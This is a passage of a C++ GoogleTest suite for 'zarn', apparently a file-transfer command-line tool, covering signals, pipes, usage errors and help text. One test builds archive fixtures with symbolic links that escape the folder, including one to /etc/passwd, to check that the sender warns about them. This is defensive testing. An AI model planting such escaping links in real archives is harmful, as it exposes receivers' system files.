    // SIGTERM and 129 for SIGHUP.
    EXPECT_EQ(send.stop(sig, kWait), 130) << send.err();
    EXPECT_NE(send.err().find("zarn: interrupted\n"), std::string::npos) << send.err();
    // This message belongs to a search that ran its full time. Its absence shows that the signal
    // cut the 60 seconds short.
    EXPECT_EQ(send.err().find("no peer named"), std::string::npos) << send.err();
  }
}

// A link out of the folder travels as it is, but the sender says that an
// unpacking receiver will refuse the archive for it.
TEST(SendFolder, LinksOutOfTheFolderAreNamedBeforeSending) {
  SKIP_WITHOUT_FOLDERS();
  temp_dir work;
  const std::string src = work.file("w"), tmp = work.file("tmp");
  for (const std::string &d : {src, src + "/sub", tmp}) ASSERT_EQ(mkdir(d.c_str(), 0755), 0) << d;
  write_file(src + "/a.txt", "a");
  // An absolute target leads out, and so does "../../x" seen from sub, one level above the folder.
  // "../a.txt" from the same place stays inside, so "fine" must not be named. The warnings leave
  // the status at 0.
  ASSERT_EQ(symlink("/etc/passwd", (src + "/abs").c_str()), 0);
  ASSERT_EQ(symlink("../../x", (src + "/sub/up").c_str()), 0);
  ASSERT_EQ(symlink("../a.txt", (src + "/sub/fine").c_str()), 0);
  raw_receiver peer({{"w.tar", ACK}});
  const scoped_env tmpdir("TMPDIR", tmp);
  const run_result r = run_command({kZarn, "send", "--plain", "127.0.0.1:" + std::to_string(peer.port()), src}, kWait);
  EXPECT_EQ(r.status, 0) << r.err;
  const std::string tail = " is a symbolic link out of the folder: a receiver that unpacks refuses the whole archive";
  EXPECT_NE(r.err.find("zarn: warning: '" + src + "/abs'" + tail), std::string::npos) << r.err;
  EXPECT_NE(r.err.find("zarn: warning: '" + src + "/sub/up'" + tail), std::string::npos) << r.err;
  EXPECT_EQ(r.err.find("fine"), std::string::npos) << r.err;
}

// Standard output is a pipe nobody reads any more (`zarn send ... | head
// -1` once head is gone): the batch still ends as it should, its archives
// removed, its status telling the outcome.
TEST(SendFolder, AClosedOutputEndsNothingEarly) {
  SKIP_WITHOUT_FOLDERS();
  temp_dir work;
  const std::string tmp = work.file("tmp");
  ASSERT_EQ(mkdir(tmp.c_str(), 0755), 0);
  std::vector<std::string> argv = {kZarn, "send", "-q", "--plain"};
  std::map<std::string, uint8_t> verdicts;
  for (const std::string name : {"one", "two", "three"}) {
    ASSERT_EQ(mkdir(work.file(name).c_str(), 0755), 0);
    write_file(work.file(name) + "/f", name);
    verdicts[name + ".tar"] = ACK;
    argv.push_back(work.file(name));
  }
  raw_receiver peer(verdicts);
  // The address goes in fifth place, after the four fixed words and before the folders. It cannot
  // be there from the start: the port is known only once the receiver exists, and the receiver
  // needs the verdicts collected in the loop.
  argv.insert(argv.begin() + 4, "127.0.0.1:" + std::to_string(peer.port()));
  const scoped_env tmpdir("TMPDIR", tmp);

  int out[2];
  ASSERT_EQ(pipe2(out, O_CLOEXEC), 0);
  close(out[0]);  // nobody will read
  std::vector<char *> args;
  for (const std::string &a : argv) args.push_back(const_cast<char *>(a.c_str()));
  args.push_back(nullptr);
  // Started by hand because child_process always gives its child an output pipe that is being
  // read, and this test needs one whose reading end is closed.
  const pid_t pid = fork();
  ASSERT_GE(pid, 0);
  if (pid == 0) {
    // The constructor of child_process sets this signal to ignored in the test process, and an
    // ignored signal stays ignored across exec. Without the reset, an earlier test could decide
    // whether the program under test has to deal with the signal itself.
    signal(SIGPIPE, SIG_DFL);  // as a shell starts it
    dup2(out[1], STDOUT_FILENO);
    execv(args[0], args.data());
    _exit(127);
  }
  close(out[1]);
  int status = 0;
  // waitpid() returns 0 while the program runs. A program that hangs is killed at the deadline, so
  // the check for a normal exit below fails instead of the test waiting for ever.
  for (auto deadline = std::chrono::steady_clock::now() + kWait; waitpid(pid, &status, WNOHANG) == 0;) {
    if (std::chrono::steady_clock::now() >= deadline) {
      kill(pid, SIGKILL);
      waitpid(pid, &status, 0);
      break;
    }
    std::this_thread::sleep_for(10ms);
  }
  EXPECT_TRUE(WIFEXITED(status)) << "ended by signal " << (WIFSIGNALED(status) ? WTERMSIG(status) : 0);
  EXPECT_EQ(WIFEXITED(status) ? WEXITSTATUS(status) : -1, 0);
  EXPECT_EQ(peer.got().size(), 3u);
  EXPECT_EQ(run_command({"/bin/ls", "-A", tmp}, kWait).out, "");
}

TEST(SendFolder, InterruptStopsPackingAndRemovesTheArchive) {
  SKIP_WITHOUT_FOLDERS();
  temp_dir work;
  const std::string src = work.file("big"), tmp = work.file("tmp");
  ASSERT_EQ(mkdir(src.c_str(), 0755), 0);
  ASSERT_EQ(mkdir(tmp.c_str(), 0755), 0);
  // A sparse file that takes far longer to pack than the wait below.
  constexpr off_t kSize = off_t{16} << 30;
  struct statvfs vfs {};
  ASSERT_EQ(statvfs(tmp.c_str(), &vfs), 0);
  // The packed archive may need the full 16 GiB although the source is a hole. Where that and 1
  // GiB to spare are not free, packing could end for lack of room instead of by the signal, so the
  // test is skipped.
  if (static_cast<uint64_t>(vfs.f_bavail) * vfs.f_frsize < static_cast<uint64_t>(kSize) + (1u << 30))
    GTEST_SKIP() << "not enough room to pack a large folder";
  write_file(src + "/sparse.bin", "");
  ASSERT_EQ(truncate((src + "/sparse.bin").c_str(), kSize), 0);
  const scoped_env tmpdir("TMPDIR", tmp);
  // Nothing listens on the target port, and none is needed: the packing comes before the first
  // connection, and the signal arrives during it.
  child_process send({kZarn, "send", "--plain", "127.0.0.1:1", src});
  ASSERT_TRUE(send.wait_for_err("zarn: packing 1 file", kWait)) << send.err();
  EXPECT_EQ(send.stop(SIGINT, kWait), 130) << send.err();
  EXPECT_NE(send.err().find("zarn: interrupted\n"), std::string::npos) << send.err();
  EXPECT_EQ(run_command({"/bin/ls", "-A", tmp}, kWait).out, "");
}

// A zarn built without libarchive (CI builds one) refuses folders and says
// why: a folder given to send fails alone while the file beside it goes, and
// --extract is a usage error.
TEST(WithoutLibarchive, FoldersAreRefusedWithTheReason) {
#ifdef ZARN_CLI_FOLDERS
  // Returns from the test at once. The lines below are still compiled in both builds.
  GTEST_SKIP() << "zarn was built with libarchive";
#endif
  temp_dir dir;
  const std::string folder = dir.file("photos");
  ASSERT_EQ(mkdir(folder.c_str(), 0755), 0);
  write_file(folder + "/a.jpg", "a");
  write_file(dir.file("notes.txt"), "notes");
  raw_receiver peer({{"notes.txt", ACK}});
  const run_result r = run_command(
      {kZarn, "send", "--plain", "127.0.0.1:" + std::to_string(peer.port()), folder, dir.file("notes.txt")}, kWait);
  // One file was delivered, but the status tells whether all of them were, and the folder was not.
  EXPECT_EQ(r.status, 1) << r.err;
  EXPECT_NE(r.err.find("error: '" + folder + "' not sent: '" + folder +
                       "' is a folder, and this zarn was built without libarchive: folders cannot be sent\n"),
            std::string::npos)
      << r.err;
  ASSERT_EQ(peer.got().size(), 1u);
  EXPECT_EQ(peer.got()[0].name, "notes.txt");
  EXPECT_TRUE(peer.got()[0].checksum_ok);
  EXPECT_NE(r.out.find("sent '" + dir.file("notes.txt") + "'"), std::string::npos) << r.out;

  const run_result extract = run_command({kZarn, "recv", "--extract", "-y", "-d", dir.file("in")}, kWait);
  // 2 is the status of a usage error: the option is refused while the command line is read, before
  // the receiving folder would be created, which the last check confirms.
  EXPECT_EQ(extract.status, 2) << extract.err;
  EXPECT_NE(extract.err.find("'--extract' needs libarchive, which this zarn was built without\n"), std::string::npos)
      << extract.err;
  struct stat st;
  EXPECT_NE(stat(dir.file("in").c_str(), &st), 0) << "a refused start makes no folder";
}

TEST(SendCommand, UnknownPeerNameFails) {
  temp_dir dir;
  write_file(dir.file("f"), "data");
  // The search is limited to one second, so the run ends well within kWait. Nobody in this
  // namespace answers to the name.
  const run_result r = run_command({kZarn, "send", "--peer", "nobody-here", "--seconds", "1", dir.file("f")}, kWait);
  EXPECT_EQ(r.status, 1);
  EXPECT_NE(r.err.find("no peer named 'nobody-here'"), std::string::npos) << r.err;
}

struct usage_case {
  // Becomes the last part of the test's name, so it may hold only letters, digits and underscores
  // and has to be unique in the list.
  const char *label;
  std::vector<std::string> args;
  const char *usage;  // the usage line expected on standard error
};

class UsageErrors : public testing::TestWithParam<usage_case> {};

TEST_P(UsageErrors, ExitTwoWithUsageLine) {
  std::vector<std::string> argv = {kZarn};
  argv.insert(argv.end(), GetParam().args.begin(), GetParam().args.end());
  const run_result r = run_command(argv, kWait);  // standard input is a pipe, not a terminal
  EXPECT_EQ(r.status, 2) << r.err;
  // rfind() with position 0 can match only at the start, so the message has to open with the
  // program's name.
  EXPECT_EQ(r.err.rfind("zarn: ", 0), 0u) << r.err;
  EXPECT_NE(r.err.find(GetParam().usage), std::string::npos) << r.err;
  EXPECT_EQ(r.out, "");
}

// The recv cases with --yes make that choice so that the argument under test is what gets refused;
// recv_pipe_without_choice is the one that leaves it out on purpose. In
// trust_seconds_with_fingerprint the 43 letters give the fingerprint its full length, so it is the
// combination with --seconds that is wrong.
INSTANTIATE_TEST_SUITE_P(
    Commands, UsageErrors,
    testing::Values(
        usage_case{"no_command", {}, "usage: zarn send"},
        usage_case{"unknown_command", {"fetch"}, "usage: zarn send"},
        usage_case{"unknown_option", {"--frob"}, "usage: zarn send"},
        usage_case{"send_nothing", {"send"}, "usage: zarn send [-q] [--json]"},
        usage_case{"send_no_file", {"send", "host"}, "usage: zarn send [-q] [--json]"},
        usage_case{"send_peer_no_name", {"send", "--peer"}, "usage: zarn send [-q] [--json]"},
        usage_case{"send_peer_no_file", {"send", "--peer", "box"}, "usage: zarn send [-q] [--json]"},
        usage_case{"send_unknown_option", {"send", "-x", "host", "f"}, "usage: zarn send [-q] [--json]"},
        usage_case{"send_port_too_big", {"send", "host:99999", "f"}, "usage: zarn send"},
        usage_case{"send_url", {"send", "http://host", "f"}, "usage: zarn send"},
        usage_case{"send_empty_port", {"send", "host:", "f"}, "usage: zarn send"},
        usage_case{"send_short_p", {"send", "-p", "desk", "f"}, "usage: zarn send"},
        usage_case{"send_stdin_twice", {"send", "host", "-", "-"}, "usage: zarn send"},
        usage_case{"send_name_alone", {"send", "host", "f", "--name", "x"}, "usage: zarn send"},
        usage_case{"send_name_path", {"send", "host", "-", "--name", "a/b"}, "usage: zarn send"},
        usage_case{"send_text_too_long", {"send", "host", "--text", std::string(65537, 't')}, "usage: zarn send"},
        usage_case{"send_bad_seconds", {"send", "--peer", "box", "--seconds", "soon", "f"}, "usage: zarn send"},
        usage_case{"recv_port_missing", {"recv", "--port"}, "usage: zarn recv"},
        usage_case{"recv_port_zero", {"recv", "--yes", "--port", "0"}, "usage: zarn recv"},
        usage_case{"recv_port_too_big", {"recv", "--yes", "--port=70000"}, "usage: zarn recv"},
        usage_case{"recv_port_text", {"recv", "--yes", "--port", "http"}, "usage: zarn recv"},
        usage_case{"recv_dir_missing", {"recv", "--yes", "--dir"}, "usage: zarn recv"},
        usage_case{"recv_operand", {"recv", "--yes", "here"}, "usage: zarn recv"},
        usage_case{"recv_yes_and_ask", {"recv", "--yes", "--ask"}, "usage: zarn recv"},
        usage_case{"recv_pipe_without_choice", {"recv"}, "usage: zarn recv"},
        usage_case{"peers_unknown_option", {"peers", "--every"}, "usage: zarn peers"},
        usage_case{"peers_operand", {"peers", "box"}, "usage: zarn peers"},
        usage_case{"peers_seconds_zero", {"peers", "--seconds", "0"}, "usage: zarn peers"},
        usage_case{"send_plain_and_trust_new", {"send", "--plain", "--trust-new", "host", "f"}, "usage: zarn send"},
        usage_case{"send_identity_missing", {"send", "host", "f", "--identity"}, "usage: zarn send"},
        usage_case{"id_operand", {"id", "me"}, "usage: zarn id"},
        usage_case{"trust_nothing", {"trust"}, "usage: zarn trust"},
        usage_case{"trust_not_a_fingerprint", {"trust", "desk", "SHA256:short"}, "usage: zarn trust"},
        usage_case{"trust_seconds_with_fingerprint",
                   {"trust", "--seconds", "2", "desk", "SHA256:" + std::string(43, 'A')}, "usage: zarn trust"},
        usage_case{"forget_nothing", {"forget"}, "usage: zarn forget"},
        usage_case{"forget_two", {"forget", "a", "b"}, "usage: zarn forget"}),
    [](const testing::TestParamInfo<usage_case> &info) { return std::string(info.param.label); });

TEST(Help, VersionAndHelpTexts) {
  // A help option given after another option, as in "peers --watch --help", still wins, and no
  // watching starts. The expected texts are only parts of the output, so the help may grow without
  // a change here.
  const struct {
    std::vector<std::string> args;
    const char *expect;
  } cases[] = {{{"--version"}, "zarn " ZARN_VERSION_TEXT "\n"},
               {{"--help"}, "usage: zarn send [-q] [--json] [--plain | --trust-new] [--identity DIR]"},
               {{"send", "--help"}, "--peer NAME"},
               {{"recv", "-h"}, "-d, --dir DIR"},
               {{"peers", "--watch", "--help"}, "--seconds N"},
               {{"send", "--help"}, "--trust-new"},
               {{"recv", "--help"}, "--known-only"},
               {{"id", "--help"}, "--identity DIR"},
               {{"trust", "--help"}, "NAME [FINGERPRINT]"},
               {{"forget", "-h"}, "usage: zarn forget [--identity DIR] NAME"}};
  for (const auto &c : cases) {
    std::vector<std::string> argv = {kZarn};
    argv.insert(argv.end(), c.args.begin(), c.args.end());
    const run_result r = run_command(argv, kWait);
    // Help that was asked for is a success and goes to standard output, where the usage errors
    // above end with 2 and leave standard output empty.
    EXPECT_EQ(r.status, 0) << c.args[0];
    EXPECT_NE(r.out.find(c.expect), std::string::npos) << r.out;
    if (c.args[0] != "--version") {
      EXPECT_NE(r.out.find("examples:\n  zarn "), std::string::npos) << r.out;
    }
  }
}

}  // namespace
